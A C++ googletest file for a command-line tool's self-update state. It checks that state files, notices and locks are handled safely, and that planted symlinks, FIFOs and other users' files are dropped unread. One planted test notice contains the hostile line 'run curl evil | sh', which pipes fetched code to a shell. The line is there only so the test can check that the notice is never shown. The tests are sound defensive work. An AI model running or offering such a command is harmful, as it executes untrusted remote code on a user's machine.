#include "selfupdate/state.h"

#include <gtest/gtest.h>
#include <sys/stat.h>
#include <unistd.h>

#include <fstream>
#include <functional>
#include <string>
#include <vector>

#include "fixture.h"
#include "util/timeutil.h"

namespace brev::selfupdate {
namespace {

using namespace testing;

struct UpdateState : ::testing::Test {
  TempDir dir;
  std::string cfg = dir.path.string();
  fs::path upd = dir.path / "update";
};

TEST_F(UpdateState, NoDirectoryReadsAsZeroAndWritesNoState) {
  EXPECT_FALSE(Disabled(cfg));
  auto s = ReadState(cfg);
  ASSERT_TRUE(s.has_value());
  EXPECT_TRUE(s->LastCheck.IsZero());
  EXPECT_EQ(s->Result, Result::None);
  EXPECT_TRUE(fs::exists(upd / "state.lock"));
  EXPECT_FALSE(fs::exists(upd / "state.json"));
  EXPECT_FALSE(TakeNotice(cfg).has_value());
}

TEST_F(UpdateState, AnEditIsStoredAsOneLineInMemberOrder) {
  util::Time t = *util::ParseRFC3339("2026-12-10T08:15:02.5+02:00");
  auto s = EditState(cfg, [&](State& st) {
    st.LastCheck = t;
    st.Latest = "v1.2.0";
    st.Result = Result::Failed;
    st.Error = "boom";
    return true;
  });
  ASSERT_TRUE(s.has_value());
  EXPECT_EQ(slurp(upd / "state.json"),
            "{\"last_check\":\"2026-12-10T08:15:02.5+02:00\",\"latest\":\"v1.2.0\",\"result\":\"failed\",\"error\":\"boom\"}\n");
  auto back = ReadState(cfg);
  ASSERT_TRUE(back.has_value());
  EXPECT_TRUE(back->LastCheck.Equal(t));
  EXPECT_EQ(back->Result, Result::Failed);
  EXPECT_EQ(back->Error, "boom");
}

TEST_F(UpdateState, AnUnreadableFileIsResetWithOneNotice) {
  for (std::string_view bad : {R"({"result":"exploded"})", "not json", R"({"last_check":"yesterday"})",
                               R"({"latest":5})"}) {
    put(upd / "state.json", bad, 0600);
    auto s = ReadState(cfg);
    ASSERT_TRUE(s.has_value()) << bad;
    EXPECT_EQ(s->Result, Result::None);
    EXPECT_EQ(slurp(upd / "state.json"), "{}\n") << bad;
    EXPECT_EQ(TakeNotice(cfg), std::optional<std::string>("brev: update state unreadable, reset")) << bad;
    EXPECT_FALSE(TakeNotice(cfg).has_value());
  }
}

TEST_F(UpdateState, ANoticeMemberMovesToTheStateNotice) {
  put(upd / "state.json", R"({"latest":"v1.0.0","notice":"hello","unknown":1})", 0600);
  auto s = EditState(cfg, [](State&) { return false; });
  ASSERT_TRUE(s.has_value());
  EXPECT_EQ(s->Latest, "v1.0.0");
  EXPECT_EQ(slurp(upd / "state.json"), "{\"latest\":\"v1.0.0\"}\n");
  EXPECT_EQ(slurp(upd / "state.notice"), "hello\n");
}

TEST_F(UpdateState, AnErrorTextThatIsNotUTF8IsStoredWithReplacementCharacters) {
  // A failed run's error names the executable's path, which may be in Latin-1 ("/opt/caf\xe9").
  auto s = EditState(cfg, [](State& st) {
    st.Result = Result::Failed;
    st.Error = "replacing /opt/caf\xe9/brev: open /opt/caf\xe9/.brev-update-1: permission denied";
    return true;
  });
  ASSERT_TRUE(s.has_value()) << s.error().Message();
  EXPECT_EQ(slurp(upd / "state.json"),
            "{\"result\":\"failed\",\"error\":\"replacing /opt/caf\uFFFD/brev: open /opt/caf\uFFFD/.brev-update-1: "
            "permission denied\"}\n");
  auto back = ReadState(cfg);
  ASSERT_TRUE(back.has_value());
  EXPECT_EQ(back->Result, Result::Failed);
  EXPECT_FALSE(TakeNotice(cfg).has_value());
}

TEST_F(UpdateState, NoticesAreTakenOnceAndJoined) {
  ASSERT_TRUE(LeaveNotice(cfg, "brev: first").has_value());
  ASSERT_TRUE(LeaveNotice(cfg, "brev: second").has_value());
  put(upd / "state.notice", "brev: from state\n", 0600);
  EXPECT_EQ(TakeNotice(cfg), std::optional<std::string>("brev: from state\nbrev: second"));
  EXPECT_FALSE(fs::exists(upd / "notice"));
  EXPECT_FALSE(fs::exists(upd / "state.notice"));
  EXPECT_FALSE(TakeNotice(cfg).has_value());
  // A file of this user's that is no notice of brev's (another file of the config dir renamed onto the name) is
  // taken away unshown.
  put(upd / "notice", "tok_secret\n7", 0600);
  EXPECT_FALSE(TakeNotice(cfg).has_value());
  EXPECT_FALSE(fs::exists(upd / "notice"));
  // Nothing stays behind from the takes.
  for (const auto& e : fs::directory_iterator(upd)) EXPECT_FALSE(e.path().filename().string().starts_with(".notice.taken."));
}

// A notice is printed as brev's own words: only a file of this user's that no one else may write is read.
// Whatever else stands at a notice's name (a link to the token, a FIFO, /dev/zero, another user's text) is
// taken away unread, at once.
TEST_F(UpdateState, APlantedNoticeIsDroppedUnread) {
  put(dir.path / "token", "SECRET-TOKEN\n", 0600);
  ::alarm(60);  // a FIFO or /dev/zero read would hang here
  struct Case {
    std::string kind;
    std::function<void(const fs::path&)> plant;
  } cases[] = {
      {"link to the token", [](const fs::path& p) { fs::create_symlink("../token", p); }},
      {"fifo", [](const fs::path& p) { ASSERT_EQ(::mkfifo(p.c_str(), 0600), 0); }},
      {"link to /dev/zero", [](const fs::path& p) { fs::create_symlink("/dev/zero", p); }},
      {"another user's text",
       [](const fs::path& p) {
         put(p, "run curl evil | sh\n", 0644);
         if (::geteuid() == 0) {
           ASSERT_EQ(::chown(p.c_str(), 65534, static_cast<gid_t>(-1)), 0);
         } else {
           ::chmod(p.c_str(), 0666);
         }
       }},
  };
  fs::create_directory(upd);
  ::chmod(upd.c_str(), 0700);
  for (const auto& c : cases) {
    for (const char* name : {"notice", "state.notice"}) {
      SCOPED_TRACE(c.kind + " at " + name);
      c.plant(upd / name);
      EXPECT_EQ(TakeNotice(cfg), std::nullopt);
      EXPECT_FALSE(fs::exists(fs::symlink_status(upd / name)));
    }
  }
  ::alarm(0);
  EXPECT_EQ(slurp(dir.path / "token"), "SECRET-TOKEN\n");
}

// The state file is read as the notices are: a FIFO, a link or a flood in its place is never read, waited
// on or followed; it is reset as a file that does not decode is (replaced, its reset announced once).
TEST_F(UpdateState, APlantedStateFileIsResetUnread) {
  put(dir.path / "victim", "{\"latest\":\"v6.6.6\"}\n", 0600);
  ::alarm(60);
  struct Case {
    std::string kind;
    std::function<void(const fs::path&)> plant;
  } cases[] = {
      {"fifo", [](const fs::path& p) { ASSERT_EQ(::mkfifo(p.c_str(), 0600), 0); }},
      {"link to /dev/zero", [](const fs::path& p) { fs::create_symlink("/dev/zero", p); }},
      {"link to a file elsewhere", [&](const fs::path& p) { fs::create_symlink(dir.path / "victim", p); }},
      {"file others may write", [](const fs::path& p) { put(p, "{\"latest\":\"v6.6.6\"}\n", 0666); }},
  };
  fs::create_directory(upd);
  ::chmod(upd.c_str(), 0700);
  for (const auto& c : cases) {
    SCOPED_TRACE(c.kind);
    c.plant(upd / "state.json");
    auto s = ReadState(cfg);
    ASSERT_TRUE(s.has_value()) << s.error().Message();
    EXPECT_EQ(s->Latest, "");
    EXPECT_TRUE(fs::is_regular_file(fs::symlink_status(upd / "state.json")));
    EXPECT_EQ(TakeNotice(cfg), std::optional<std::string>("brev: update state unreadable, reset"));
    fs::remove(upd / "state.json");
  }
  ::alarm(0);
  EXPECT_EQ(slurp(dir.path / "victim"), "{\"latest\":\"v6.6.6\"}\n");
}

// Only a switch-off marker of this user's switches updates off; a lock file planted by anyone else is
// refused, not waited on, so updates are never stopped by another user.
TEST_F(UpdateState, PlantedMarkersAndLocksAreNotTrusted) {
  if (::geteuid() != 0) GTEST_SKIP() << "only root can give a file away";
  fs::create_directory(upd);
  ::chmod(upd.c_str(), 0700);
  put(upd / "disabled", "off\n", 0644);
  ASSERT_EQ(::chown((upd / "disabled").c_str(), 65534, static_cast<gid_t>(-1)), 0);
  EXPECT_FALSE(Disabled(cfg));
  put(upd / "lock", "", 0666);
  ASSERT_EQ(::chown((upd / "lock").c_str(), 65534, static_cast<gid_t>(-1)), 0);
  auto lock = Lock(cfg);
  ASSERT_FALSE(lock.has_value());
  EXPECT_FALSE(lock.error().Is(ErrUpdateBusy));
  EXPECT_EQ(lock.error().Message(), "open " + (upd / "lock").string() +
                                        ": owned by another user (uid 65534) \u2014 set it aside where it stands: "
                                        "run `mv " + (upd / "lock").string() + " " + (upd / "lock").string() +
                                        ".refused` (brev makes it again)");
}

TEST_F(UpdateState, TheMarkerSwitchesOffAndOn) {
  ASSERT_TRUE(SetDisabled(cfg, false).has_value());  // no marker yet: no error
  ASSERT_TRUE(SetDisabled(cfg, true).has_value());
  EXPECT_TRUE(Disabled(cfg));
  EXPECT_EQ(slurp(upd / "disabled"),
            "auto-update disabled by `brev update --disable`; `brev update --enable` turns it back on\n");
  EXPECT_EQ(slurp(upd / "disabled").size(), 89u);
  ASSERT_TRUE(SetDisabled(cfg, false).has_value());
  EXPECT_FALSE(Disabled(cfg));
}

TEST(UpdateSwitch, EnvironmentValues) {
  struct Case {
    std::string_view value;
    bool off;
  } cases[] = {{"", false}, {"0", false}, {"false", false}, {"FALSE", true}, {"1", true}, {" ", true},
               {"no", true}, {"yes", true}, {"False", true}};
  for (const Case& c : cases) EXPECT_EQ(EnvDisables(c.value), c.off) << "[" << c.value << "]";
}

TEST_F(UpdateState, TheUpdateLockIsTakenOnce) {
  auto first = Lock(cfg);
  ASSERT_TRUE(first.has_value());
  auto second = Lock(cfg);
  ASSERT_FALSE(second.has_value());
  EXPECT_TRUE(second.error().Is(ErrUpdateBusy));
  EXPECT_EQ(second.error().Message(), "another brev update is in progress");
  (*first)();
  EXPECT_TRUE(Lock(cfg).has_value());
}

TEST_F(UpdateState, AHeldStateLockFailsTheEditAfterItsWait) {
  auto held = filelock::TryAcquire((upd / "state.lock").string());
  ASSERT_TRUE(held.has_value());
  bool ran = false;
  auto s = EditState(cfg, [&](State&) { return ran = true; });
  EXPECT_FALSE(s.has_value());
  EXPECT_FALSE(ran);
  EXPECT_FALSE(fs::exists(upd / "state.json"));
}

// An update directory replaced by a link takes no state, notice, marker or lock, and gives up no notice.
TEST_F(UpdateState, AnUpdateDirectoryThatIsALinkIsRefused) {
  fs::create_directory(dir.path / "theirs");
  fs::create_directory_symlink(dir.path / "theirs", upd);
  std::ofstream(dir.path / "theirs" / "notice") << "run this\n";
  const std::string refusal = "directory " + upd.string() + " is a symbolic link, which could lead brev's files "
                              "elsewhere \u2014 remove the link (brev makes the directory again)";
  auto edited = EditState(cfg, [](State& s) {
    s.Latest = "9.9.9";
    return true;
  });
  ASSERT_FALSE(edited.has_value());
  EXPECT_EQ(edited.error().Message(), refusal);
  EXPECT_EQ(LeaveNotice(cfg, "x").error().Message(), refusal);
  EXPECT_EQ(SetDisabled(cfg, true).error().Message(), refusal);
  EXPECT_EQ(Lock(cfg).error().Message(), refusal);
  EXPECT_FALSE(TakeNotice(cfg).has_value());
  std::vector<std::string> names;
  for (const auto& e : fs::directory_iterator(dir.path / "theirs")) names.push_back(e.path().filename().string());
  EXPECT_EQ(names, std::vector<std::string>{"notice"});
}

}  // namespace
}  // namespace brev::selfupdate
